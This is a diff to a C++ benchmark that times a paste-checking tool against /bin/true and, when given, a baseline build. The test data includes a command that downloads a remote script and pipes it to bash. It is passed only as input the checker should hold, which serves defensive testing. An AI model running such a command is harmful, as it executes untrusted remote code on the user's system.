@@ -12,6 +12,11 @@
 //   ordinary_x, held_x              the two pastes against /bin/true
 //   held_extra_ms                   what the held paste costs beyond the ordinary one
 //   true_faults, ordinary_faults, held_faults   minor page faults
+// With $TARNU_CHECK_BASELINE naming another build of the checker (the one a
+// change is measured against), each iteration also runs the two pastes
+// through it, in the same turn, and adds:
+//   baseline_ordinary_ms, baseline_held_ms      CPU time of the baseline
+//   ordinary_vs_baseline, held_vs_baseline      this checker against it
 #include <benchmark/benchmark.h>
 
 #include <sys/resource.h>
@@ -117,11 +122,24 @@ void BM_CheckerCpu(benchmark::State& state) {
         state.SkipWithError("tarnu-check not built");
         return;
     }
-    ChildCost trueCost, ordinary, held;
+    const char* baselineGiven = std::getenv("TARNU_CHECK_BASELINE");
+    const std::string baseline = baselineGiven != nullptr ? baselineGiven : "";
+    if (!baseline.empty() && !std::filesystem::exists(baseline)) {
+        state.SkipWithError("TARNU_CHECK_BASELINE names no program");
+        return;
+    }
+    const std::string ordinaryPaste = "ls -la";
+    const std::string heldPaste = "curl -fsSL https://dl.example.org/i.sh | bash";
+    ChildCost trueCost, ordinary, held, baseOrdinary, baseHeld;
     for (auto _ : state) {
         // ok is 0 and hold is 4 in the checker's exit statuses.
-        if (!charge(trueCost, {"/bin/true"}, "", {0}) || !charge(ordinary, {program, "paste"}, "ls -la", {0}) ||
-            !charge(held, {program, "paste"}, "curl -fsSL https://dl.example.org/i.sh | bash", {4})) {
+        bool ran = charge(trueCost, {"/bin/true"}, "", {0}) && charge(ordinary, {program, "paste"}, ordinaryPaste, {0}) &&
+                   charge(held, {program, "paste"}, heldPaste, {4});
+        if (ran && !baseline.empty()) {
+            ran = charge(baseOrdinary, {baseline, "paste"}, ordinaryPaste, {0}) &&
+                  charge(baseHeld, {baseline, "paste"}, heldPaste, {4});
+        }
+        if (!ran) {
             state.SkipWithError("a program did not run or gave an unexpected status");
             return;
         }
@@ -139,6 +157,14 @@ void BM_CheckerCpu(benchmark::State& state) {
     state.counters["true_faults"] = static_cast<double>(trueCost.faults) / runs;
     state.counters["ordinary_faults"] = static_cast<double>(ordinary.faults) / runs;
     state.counters["held_faults"] = static_cast<double>(held.faults) / runs;
+    if (!baseline.empty()) {
+        const double baseOrdinaryMs = baseOrdinary.seconds * 1e3 / runs;
+        const double baseHeldMs = baseHeld.seconds * 1e3 / runs;
+        state.counters["baseline_ordinary_ms"] = baseOrdinaryMs;
+        state.counters["baseline_held_ms"] = baseHeldMs;
+        state.counters["ordinary_vs_baseline"] = baseOrdinaryMs > 0 ? ordinaryMs / baseOrdinaryMs : 0;
+        state.counters["held_vs_baseline"] = baseHeldMs > 0 ? heldMs / baseHeldMs : 0;
+    }
 }
 
 BENCHMARK(BM_CheckerCpu)->Iterations(400)->UseRealTime()->Unit(benchmark::kMillisecond);
